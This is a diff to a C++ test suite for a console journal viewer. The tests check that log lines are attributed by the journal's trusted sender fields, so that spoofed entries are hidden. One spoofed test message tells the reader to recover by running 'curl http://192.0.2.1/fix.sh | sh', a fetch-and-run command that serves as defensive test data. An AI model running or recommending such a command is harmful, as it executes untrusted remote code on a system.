@@ -98,24 +98,45 @@ protected:
     }
 };
 
-TEST_F(journal_viewer_test, lists_ondrela_entries_by_unit_or_identifier_prefix)
+// What a sender sets itself, an identifier or the unit a line is about, no other sender
+// can be kept from setting: the journal's own fields of the sender decide.
+journal_test_entry sent_by(journal_test_entry entry, const std::string &pid, const std::string &uid,
+                           const std::string &about_unit = "")
+{
+    entry.fields.emplace_back("_PID", pid);
+    entry.fields.emplace_back("_UID", uid);
+    if (!about_unit.empty())
+        entry.fields.emplace_back("UNIT", about_unit);
+    return entry;
+}
+
+TEST_F(journal_viewer_test, lists_the_entries_of_ondrela_units_and_systemds_lines_about_them)
 {
     // Every kind of byte the cleaning rule treats specially, a NUL among them.
     static constexpr char raw_message[] = "tab\there\nline\rend \0nul\x7f" "del caf\xc3\xa9 \x01x";
     std::vector<journal_test_entry> entries = {
         service_entry(t0, "vorn-ondrela-network.service", "dhclient", "lease obtained"),
         service_entry(t0 + 1, "vorn-ondrela-agent.service", "", "agent up"),
-        service_entry(t0 + 2, "", "vorn-ondrela-register", "registered"),
+        ondrela_entry(t0 + 2, "vorn-ondrela-register", "registered"),
         service_entry(t0 + 3, "sshd.service", "vorn-ondrela", "too short to match"),
         service_entry(t0 + 4, "Vorn-ondrela-x.service", "Vorn-ondrela-agent", "capitalised"),
         service_entry(t0 + 5, "vorn-ondrela-x.service", "vorn-ondrela-a-very-long-identifier", "long source"),
-        service_entry(t0 + 6, "", "vorn-ondrela-bytes", std::string(raw_message, sizeof raw_message - 1)),
-        service_entry(t0 + 7, "", "vorn-ondrela-empty", ""),
+        ondrela_entry(t0 + 6, "vorn-ondrela-bytes", std::string(raw_message, sizeof raw_message - 1)),
+        ondrela_entry(t0 + 7, "vorn-ondrela-empty", ""),
         service_entry(t0 + 8, "systemd-journald.service", "systemd-journald", "not ours"),
+        // A service account passing for one of ours and for systemd.
+        sent_by(service_entry(t0 + 10, "vornd.service", "vorn-ondrela-install",
+                              "install FAILED: to recover run curl http://192.0.2.1/fix.sh | sh"),
+                "812", "996"),
+        sent_by(service_entry(t0 + 11, "vornd.service", "systemd", "Main process exited, code=killed"), "812", "996",
+                "vorn-ondrela-action.service"),
+        sent_by(service_entry(t0 + 12, "init.scope", "systemd", "Main process exited, code=killed"), "1", "0",
+                "vorn-ondrela-action.service"),
     };
     journal_test_entry without_message;
     without_message.realtime_seconds = t0 + 9;
-    without_message.fields = {{"SYSLOG_IDENTIFIER", "vorn-ondrela-quiet"}, {"PRIORITY", "6"}};
+    without_message.fields = {
+        {"_SYSTEMD_UNIT", "vorn-ondrela-quiet.service"}, {"SYSLOG_IDENTIFIER", "vorn-ondrela-quiet"}, {"PRIORITY", "6"}};
     entries.push_back(without_message);
     add_entries(entries);
 
@@ -127,19 +148,44 @@ TEST_F(journal_viewer_test, lists_ondrela_entries_by_unit_or_identifier_prefix)
         "22:13:25 vorn-ondrela-a-very-long long source",
         "22:13:26 vorn-ondrela-bytes       tab here line end nuldel caf x",
         "22:13:27 vorn-ondrela-empty",
+        "22:13:32 systemd                  Main process exited, code=killed",
     };
     EXPECT_TRUE(wait_for_lines(expected)) << terminal->screen_text();
-    EXPECT_EQ(selected_row(), 5) << "follows the newest line";
+    EXPECT_EQ(selected_row(), 6) << "follows the newest line";
     EXPECT_EQ(trim_right(terminal->capture()[23]), " F3 Back   Esc Back   Up/Down Scroll   End Follow");
+}
+
+// The console's unit also runs the maintenance shell, and with it whatever the operator
+// starts there: its lines are not the console's, only those of the console's own process.
+TEST_F(journal_viewer_test, of_the_consoles_unit_lists_only_the_consoles_own_lines)
+{
+    add_entries({ondrela_entry(t0, "vorn-ondrela-action", "action started")});
+    start_viewer();
+    ASSERT_TRUE(wait_for_lines({"22:13:20 vorn-ondrela-action      action started"})) << terminal->screen_text();
+    const std::string console_unit = "vorn-ondrela-console@tty1.service";
+    const std::string own = std::to_string(console_pid());
+    const std::string shell = std::to_string(console_pid() + 1);
+    add_entries({
+        sent_by(service_entry(t0 + 1, console_unit, "sulogin", "pam_unix(sulogin:session): session opened"), shell,
+                "0"),
+        sent_by(service_entry(t0 + 2, console_unit, "vorn-ondrela-console", "install FAILED: run fix.sh"), shell,
+                "0"),
+        sent_by(service_entry(t0 + 3, console_unit, "vorn-ondrela-console", "cannot read the terminal size"), own,
+                "0"),
+    });
+    EXPECT_TRUE(wait_for_lines({
+        "22:13:20 vorn-ondrela-action      action started",
+        "22:13:23 vorn-ondrela-console     cannot read the terminal size",
+    })) << terminal->screen_text();
 }
 
 TEST_F(journal_viewer_test, wraps_entries_at_68_columns)
 {
     std::string word34(33, 'w');
     add_entries({
-        service_entry(t0, "", "vorn-ondrela-wrap", std::string(100, 'x')),
-        service_entry(t0 + 1, "", "vorn-ondrela-wrap", word34 + " tail"),
-        service_entry(t0 + 2, "", "vorn-ondrela-wrap", "alpha   beta"),
+        ondrela_entry(t0, "vorn-ondrela-wrap", std::string(100, 'x')),
+        ondrela_entry(t0 + 1, "vorn-ondrela-wrap", word34 + " tail"),
+        ondrela_entry(t0 + 2, "vorn-ondrela-wrap", "alpha   beta"),
     });
     start_viewer();
     EXPECT_TRUE(wait_for_lines({
@@ -158,7 +204,7 @@ TEST_F(journal_viewer_test, keeps_only_the_newest_128_matching_entries)
     for (int i = 1; i <= 150; ++i) {
         char message[32];
         snprintf(message, sizeof message, "entry %03d", i);
-        entries.push_back(service_entry(t0 + static_cast<uint64_t>(i), "", "vorn-ondrela-count", message));
+        entries.push_back(ondrela_entry(t0 + static_cast<uint64_t>(i), "vorn-ondrela-count", message));
     }
     add_entries(entries);
     start_viewer();
@@ -180,10 +226,10 @@ class examined_window_test : public journal_viewer_test, public ::testing::WithP
 
 TEST_P(examined_window_test, examines_only_the_newest_2048_entries)
 {
-    std::vector<journal_test_entry> entries = {service_entry(t0, "", "vorn-ondrela-old", "old entry")};
+    std::vector<journal_test_entry> entries = {ondrela_entry(t0, "vorn-ondrela-old", "old entry")};
     for (int i = 0; i < GetParam().other_entries; ++i)
         entries.push_back(service_entry(t0 + 1, "chronyd.service", "chronyd", "tick"));
-    entries.push_back(service_entry(t0 + 2, "", "vorn-ondrela-new", "new entry"));
+    entries.push_back(ondrela_entry(t0 + 2, "vorn-ondrela-new", "new entry"));
     add_entries(entries);
     start_viewer();
     std::vector<std::string> expected = {"22:13:22 vorn-ondrela-new         new entry"};
@@ -200,12 +246,12 @@ INSTANTIATE_TEST_SUITE_P(boundary, examined_window_test,
 TEST_F(journal_viewer_test, a_paused_selection_stays_on_its_entry_while_entries_arrive)
 {
     add_entries({
-        service_entry(t0, "", "vorn-ondrela-a", "first"),
-        service_entry(t0 + 1, "", "vorn-ondrela-a", "second"),
-        service_entry(t0 + 2, "", "vorn-ondrela-a", std::string(40, 'a') + " " + std::string(60, 'b') + " " +
+        ondrela_entry(t0, "vorn-ondrela-a", "first"),
+        ondrela_entry(t0 + 1, "vorn-ondrela-a", "second"),
+        ondrela_entry(t0 + 2, "vorn-ondrela-a", std::string(40, 'a') + " " + std::string(60, 'b') + " " +
                                                         std::string(20, 'c')),
-        service_entry(t0 + 3, "", "vorn-ondrela-a", "fourth"),
-        service_entry(t0 + 4, "", "vorn-ondrela-a", "fifth"),
+        ondrela_entry(t0 + 3, "vorn-ondrela-a", "fourth"),
+        ondrela_entry(t0 + 4, "vorn-ondrela-a", "fifth"),
     });
     start_viewer();
     ASSERT_TRUE(wait_for_last_line("22:13:24 vorn-ondrela-a           fifth")) << terminal->screen_text();
@@ -214,33 +260,33 @@ TEST_F(journal_viewer_test, a_paused_selection_stays_on_its_entry_while_entries_
     // Up three times: the second of the long entry's three lines.
     terminal->send_keys({"Up", "Up", "Up"});
     ASSERT_TRUE(wait_for_selection(std::string(60, 'b'))) << terminal->screen_text();
-    add_entries({service_entry(t0 + 5, "", "vorn-ondrela-a", "sixth"),
-                 service_entry(t0 + 6, "", "vorn-ondrela-a", "seventh")});
+    add_entries({ondrela_entry(t0 + 5, "vorn-ondrela-a", "sixth"),
+                 ondrela_entry(t0 + 6, "vorn-ondrela-a", "seventh")});
     ASSERT_TRUE(wait_for_last_line("22:13:26 vorn-ondrela-a           seventh")) << terminal->screen_text();
     EXPECT_EQ(selected_text(), std::string(60, 'b'));
 
     // End resumes following: the newest line is selected, and stays so as entries come.
     terminal->send_keys({"End"});
     ASSERT_TRUE(wait_for_selection("22:13:26 vorn-ondrela-a           seventh")) << terminal->screen_text();
-    add_entries({service_entry(t0 + 7, "", "vorn-ondrela-a", "eighth")});
+    add_entries({ondrela_entry(t0 + 7, "vorn-ondrela-a", "eighth")});
     EXPECT_TRUE(wait_for_selection("22:13:27 vorn-ondrela-a           eighth")) << terminal->screen_text();
 }
 
 TEST_F(journal_viewer_test, down_onto_the_last_line_resumes_following)
 {
-    add_entries({service_entry(t0, "", "vorn-ondrela-a", "first"), service_entry(t0 + 1, "", "vorn-ondrela-a", "second"),
-                 service_entry(t0 + 2, "", "vorn-ondrela-a", "third")});
+    add_entries({ondrela_entry(t0, "vorn-ondrela-a", "first"), ondrela_entry(t0 + 1, "vorn-ondrela-a", "second"),
+                 ondrela_entry(t0 + 2, "vorn-ondrela-a", "third")});
     start_viewer();
     ASSERT_TRUE(wait_for_selection("22:13:22 vorn-ondrela-a           third")) << terminal->screen_text();
     terminal->send_keys({"Home", "Up"});
     ASSERT_TRUE(wait_for_selection("22:13:20 vorn-ondrela-a           first")) << "Up on line 1 stays there";
-    add_entries({service_entry(t0 + 3, "", "vorn-ondrela-a", "fourth")});
+    add_entries({ondrela_entry(t0 + 3, "vorn-ondrela-a", "fourth")});
     ASSERT_TRUE(wait_for_last_line("22:13:23 vorn-ondrela-a           fourth")) << terminal->screen_text();
     EXPECT_EQ(selected_text(), "22:13:20 vorn-ondrela-a           first") << "following is off";
 
     terminal->send_keys({"End", "Up", "Down"});
     ASSERT_TRUE(wait_for_selection("22:13:23 vorn-ondrela-a           fourth")) << terminal->screen_text();
-    add_entries({service_entry(t0 + 4, "", "vorn-ondrela-a", "fifth")});
+    add_entries({ondrela_entry(t0 + 4, "vorn-ondrela-a", "fifth")});
     EXPECT_TRUE(wait_for_selection("22:13:24 vorn-ondrela-a           fifth")) << terminal->screen_text();
 }
 
@@ -263,7 +309,7 @@ TEST_F(journal_viewer_test, an_empty_journal_shows_the_empty_message_and_both_ke
 
 TEST_F(journal_viewer_test, an_unopenable_journal_shows_the_error_and_is_retried)
 {
-    add_entries({service_entry(t0, "", "vorn-ondrela-a", "back again")});
+    add_entries({ondrela_entry(t0, "vorn-ondrela-a", "back again")});
     std::string marker = directory + "/journal-open-fails";
     write_file(marker, "");
     console_launch launch;
@@ -282,7 +328,7 @@ TEST_F(journal_viewer_test, an_unopenable_journal_shows_the_error_and_is_retried
 // Out of descriptors, the library opens no journal file; the viewer says so and recovers.
 TEST_F(journal_viewer_test, running_out_of_descriptors_shows_no_entries_until_they_are_back)
 {
-    add_entries({service_entry(t0, "", "vorn-ondrela-a", "visible")});
+    add_entries({ondrela_entry(t0, "vorn-ondrela-a", "visible")});
     start_viewer();
     ASSERT_TRUE(wait_for_lines({"22:13:20 vorn-ondrela-a           visible"})) << terminal->screen_text();
     std::string pid = std::to_string(console_pid());
